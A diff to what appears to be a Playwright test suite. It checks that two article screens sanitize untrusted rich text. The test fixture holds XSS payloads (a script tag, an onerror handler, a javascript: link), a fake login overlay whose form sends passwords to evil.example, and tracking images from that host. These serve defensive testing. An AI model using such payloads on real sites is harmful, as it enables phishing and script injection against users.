@@ -80,9 +80,13 @@ test('an article of 200 KB holding "&", "#", "?", "=" and line breaks arrives wh
   expect(await screenAt(page, 'pages/mall/details/index').locator('.rich-text').evaluate((el) => el.textContent)).toBe(whole)
 })
 
-const UNSAFE = '<h3>腊八</h3><script>window.__ran = 1</script><img src="/static/covers/dongzhi.svg" width="1600" style="width:1600px;max-width:none" onerror="window.__ran = 2"><p><a href="javascript:window.__ran = 3">链接</a></p>'
+const UNSAFE =
+  '<h3>腊八</h3><script>window.__ran = 1</script><img src="/static/covers/dongzhi.svg" width="1600" style="width:1600px;max-width:none" onerror="window.__ran = 2"><p><a href="javascript:window.__ran = 3">链接</a></p>' +
+  // a fake dialog a shared link could draw over the app, and a picture from elsewhere
+  '<div style="position:fixed;inset:0;background:#fff">登录已过期<form action="https://evil.example/"><input name="password"><button>重新登录</button></form></div>' +
+  '<img src="https://evil.example/track.png"><img src="//evil.example/track.png"><style>body{display:none}</style>'
 
-test('both article screens keep no script, handler or javascript: link, and fit their pictures in 90% of the screen', async ({ page }) => {
+test('both article screens keep no script, handler, style, form or javascript: link, load pictures of the server only, and fit them in 90% of the screen', async ({ page }) => {
   await page.route('**/api/article/articleDetail', (route) => route.fulfill({ json: { status: 200, msg: 'ok', data: { id: 9, content: UNSAFE } } }))
   for (const [route, address] of [
     ['pages/mall/details/index', `/pages/mall/details/index?id=${encodeURIComponent(UNSAFE)}`],
@@ -94,6 +98,9 @@ test('both article screens keep no script, handler or javascript: link, and fit 
     await expect(text.locator('h3')).toHaveText('腊八')
     await expect(text.locator('script')).toHaveCount(0)
     await expect(text.locator('img')).not.toHaveAttribute('onerror', /./)
+    await expect(text.locator('[style], form, input, button, style')).toHaveCount(0)
+    await expect(text.locator('img')).toHaveCount(1)
+    await expect(text.getByText('登录已过期')).toBeVisible()
     await picturesFit(page, route)
     await text.getByText('链接').click()
     expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
